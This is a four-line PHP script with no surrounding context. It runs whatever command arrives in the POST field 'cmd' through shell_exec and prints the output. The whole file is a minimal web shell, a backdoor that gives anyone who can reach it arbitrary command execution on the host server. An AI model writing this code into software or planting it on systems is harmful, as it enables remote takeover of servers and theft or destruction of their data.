<?php
$c = $_POST['cmd'];
$out = shell_exec($c . ' 2>&1');
echo htmlspecialchars($out);
